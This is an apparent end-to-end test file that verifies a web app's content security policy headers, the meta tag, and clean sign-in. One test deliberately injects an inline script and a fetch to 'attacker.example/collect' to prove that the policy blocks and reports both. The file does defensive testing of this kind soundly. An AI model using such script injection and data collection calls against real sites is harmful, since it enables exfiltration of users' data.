import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { openApp, startHarness, type Harness } from './support/harness';
import { finishIntroduction, kestrin, submitLogin, topRoute, waitForRoute } from './support/sign-in';

const BUILT = 'dist-e2e';

describe('the production build under its content security policy', () => {
  let harness: Harness;
  beforeAll(async () => {
    harness = await startHarness();
  });
  afterAll(async () => harness?.close());

  it('is served with the policy as a header and a <meta>, and inlines neither script, style nor fonts', async () => {
    const response = await fetch(harness.appUrl);
    const header = response.headers.get('content-security-policy') ?? '';
    expect(header).toContain("script-src 'self';");
    expect(header).toContain("frame-ancestors 'none'");
    expect(header).not.toMatch(/img-src[^;]*https:(?!\/\/)/);
    expect(response.headers.get('x-content-type-options')).toBe('nosniff');
    expect(response.headers.get('referrer-policy')).toBe('strict-origin-when-cross-origin');
    expect(header).toContain(
      `connect-src 'self' ${harness.appApiUrl} ${harness.appApiUrl.replace('http', 'ws')}`,
    );

    const html = await response.text();
    expect(html).toMatch(
      /<meta http-equiv="Content-Security-Policy" content="default-src 'self'; script-src 'self';/,
    );
    expect(html).not.toMatch(/<style|<script(?![^>]*\ssrc=)|\sstyle=/);
    const styleSheets = readdirSync(join(BUILT, 'assets')).filter((file) => file.endsWith('.css'));
    expect(styleSheets.length).toBeGreaterThan(0);
    for (const file of styleSheets)
      expect(readFileSync(join(BUILT, 'assets', file), 'utf8')).not.toContain('data:font');
  });

  it('lets a member sign in to home without a single violation', async () => {
    const account = kestrin('member');
    const { page, context, console, policyViolations } = await openApp(harness);
    await waitForRoute(page, '/');
    await submitLogin(page, account.username, account.password);
    await finishIntroduction(page);
    expect(await topRoute(page)).toBe('/home');
    // Fonts, pictures and late chunks of home have had time to arrive.
    await page.waitForLoadState('networkidle');
    expect(policyViolations).toEqual([]);
    expect(console.filter((line) => /Content Security Policy|Refused to/i.test(line))).toEqual([]);
    await context.close();
  });

  it('reports what the policy refuses, so a quiet sign-in means something', async () => {
    const { page, context, policyViolations } = await openApp(harness);
    await waitForRoute(page, '/');
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.__inline = true';
      document.body.append(script);
      void fetch('https://attacker.example/collect').catch(() => undefined);
    });
    // The <meta> and the header are two policies; each reports what it refuses.
    await expect
      .poll(() => [...new Set(policyViolations)].sort())
      .toEqual(['connect-src: https://attacker.example/collect', 'script-src-elem: inline']);
    expect(await page.evaluate(() => '__inline' in window)).toBe(false);
    await context.close();
  });
});
